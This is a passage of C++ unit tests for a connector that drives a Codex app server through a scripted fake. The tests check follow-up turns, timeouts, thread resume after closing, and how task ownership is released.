    auto isFree = [&]() -> Awaitable<::testing::AssertionResult> {
      if (store->isLiveOwned(id)) co_return ::testing::AssertionFailure() << "still the store's live task";
      if ((co_await connector->status()).liveTaskCount != 0) co_return ::testing::AssertionFailure() << "still counted";
      if (!co_await connector->beginDesktopHandoff()) co_return ::testing::AssertionFailure() << "hand-off refused";
      co_await connector->cancelDesktopHandoff();
      co_return ::testing::AssertionSuccess();
    };

    scripted->failing["turn/start"] = "thread busy";
    EXPECT_EQ(co_await failureText(connector->followUp(id, "again", {})), "Codex 返回错误 -32000：thread busy");
    EXPECT_TRUE(co_await isFree());
    EXPECT_EQ(co_await connector->pendingUnloadCount(), 1u) << "the idle unload is scheduled again";
    EXPECT_EQ(task(id)->status, TaskStatus::completed);

    // An answer to a request shown outside a turn, whose write fails.
    scripted->serverRequest(21, "item/commandExecution/requestApproval", JSONValue::object({{"threadId", thread}, {"command", "true"}}));
    co_await waitStatus(id, TaskStatus::waitingApproval, "the request");
    scripted->current()->failWrites = true;
    EXPECT_NE(co_await failureText(connector->approve(id, shownKey(id), protocol::CommandApprove::Decision::allow)), "");
    scripted->current()->failWrites = false;
    EXPECT_TRUE(co_await isFree());
  });
}

// A turn/start that timed out may have started a turn after all: its claim stays.
TEST_F(CodexConnectorTest, AFollowUpThatTimedOutKeepsItsClaim) {
  run([&]() -> Awaitable<void> {
    const std::string thread = co_await threadWithACompletedTurn();
    const std::string id = "codex:" + thread;
    co_await eventually([&]() { return !store->isLiveOwned(id); }, "the task let go");
    scripted->held.insert("turn/start");
    auto followUp = kit::spawnTask(io.get_executor(), [&]() { return connector->followUp(id, "again", {}); });
    co_await eventually([&] { return scripted->heldIds["turn/start"].size() == 1; }, "the held turn/start");
    co_await clock->waitForSleepers(1);
    clock->advance(std::chrono::seconds(60));
    std::string text;
    try {
      (void)co_await followUp.wait();
    } catch (const std::exception& e) {
      text = e.what();
    }
    EXPECT_EQ(text, "Codex turn/start 等了 60 秒没有应答");
    EXPECT_TRUE(store->isLiveOwned(id));
    EXPECT_EQ((co_await connector->status()).liveTaskCount, 1);
  });
}

// The resume a follow-up makes of an unloaded thread announces it idle; the task shows its
// last outcome until the turn starts, and still after a turn Codex refuses.
TEST_F(CodexConnectorTest, AResumeForAFollowUpShowsNothingBeforeTheTurn) {
  run([&]() -> Awaitable<void> {
    const std::string thread = co_await unloadedThreadWithACompletedTurn();
    const std::string id = "codex:" + thread;

    auto process = scripted->current();
    scripted->handlers["thread/resume"] = [process, thread](const JSONValue&) {
      process->send(JSONValue::object({{"method", "thread/status/changed"},
                                       {"params", JSONValue::object({{"threadId", thread},
                                                                     {"status", JSONValue::object({{"type", "idle"}})}})}})
                        .jsonText());
      return JSONValue::object({{"thread", JSONValue::object({{"id", thread}})}});
    };
    scripted->failing["turn/start"] = "no";
    EXPECT_NE(co_await failureText(connector->followUp(id, "again", {})), "");
    co_await sync();
    EXPECT_EQ(scripted->count("thread/resume"), 1u);
    EXPECT_EQ(task(id)->status, TaskStatus::completed);

    // With the turn accepted, the task runs; an idle announced after that is Codex's own word.
    scripted->failing.clear();
    (void)co_await connector->followUp(id, "once more", {});
    EXPECT_EQ(task(id)->status, TaskStatus::running);
  });
}

// Codex 0.177 refuses to resume a thread it is closing (about 60 s after the unload); the
// follow-up waits for the close and resumes it then.
TEST_F(CodexConnectorTest, AFollowUpToAThreadBeingClosedResumesItOnceClosed) {
  run([&]() -> Awaitable<void> {
    const std::string thread = co_await unloadedThreadWithACompletedTurn();
    const std::string id = "codex:" + thread;

    scripted->failNext["thread/resume"].push_back(
        {-32600, "thread " + thread + " is closing; retry thread/resume after the thread is closed"});
    auto followUp = kit::spawnTask(io.get_executor(), [&]() { return connector->followUp(id, "again", {}); });
    co_await eventually([&] { return scripted->count("thread/resume") == 1; }, "the refused resume");
    co_await sync();
    EXPECT_EQ(scripted->count("turn/start"), 1u) << "no turn before the thread is back";
    scripted->notify("thread/status/changed",
                     JSONValue::object({{"threadId", thread}, {"status", JSONValue::object({{"type", "notLoaded"}})}}));
    scripted->notify("thread/closed", JSONValue::object({{"threadId", thread}}));
    (void)co_await followUp.wait();
    EXPECT_EQ(scripted->count("thread/resume"), 2u);
    EXPECT_EQ(scripted->count("turn/start"), 2u);
    EXPECT_EQ(task(id)->status, TaskStatus::running);
  });
}

}  // namespace MOBREL_UNITY_ID
}  // namespace mobrel::connectors::codex
